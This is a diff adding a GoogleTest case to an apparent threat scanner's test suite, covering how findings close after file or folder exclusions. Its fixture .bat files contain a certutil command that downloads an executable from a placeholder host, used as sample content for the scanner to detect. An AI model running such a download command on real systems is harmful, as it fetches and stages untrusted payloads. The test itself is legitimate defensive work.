@@ -127,6 +127,28 @@ TEST_F(ScanRun, ClosesEarlierFindingsOnlyAfterAFullLook) {
   EXPECT_THAT(store_->get_scan_history(10).value(), SizeIs(0));
 }
 
+TEST_F(ScanRun, ClosesEarlierFindingsThatAreExcludedOrTrustedByNow) {
+  const std::string content = "certutil -urlcache -split -f http://x.invalid/a a.exe\r\n";
+  write("one.bat", content);
+  const std::string twin = write("twin.bat", content);
+  scan("custom");
+  const auto trusted = now().reviewable_ids;
+  ASSERT_THAT(trusted, SizeIs(2));
+  store_->add_exclusion("file", twin, trusted.begin()->second.sha256).value();
+  write("other.bat", content + "rem other");
+  scan("recheck");
+  const auto open = store_->unresolved_findings().value();
+  ASSERT_THAT(open, SizeIs(1));
+  EXPECT_EQ(open[0].path, files_ / "other.bat");
+
+  store_->exclude_folder(files_.native()).value();
+  scan("recheck");
+  EXPECT_THAT(store_->unresolved_findings().value(), SizeIs(0));
+  for (const auto& row : store_->threat_log_rows(db::ThreatFilter::Everything, 10).value()) {
+    EXPECT_EQ(row.action, "allowed");
+  }
+}
+
 TEST_F(ScanRun, ACancelledScanWritesNothingIntoTheNext) {
   for (int i = 0; i < 200; ++i) write(std::to_string(i), "clean " + std::to_string(i));
   write("run.bat", "certutil -urlcache -split -f http://x.invalid/a a.exe\r\n");
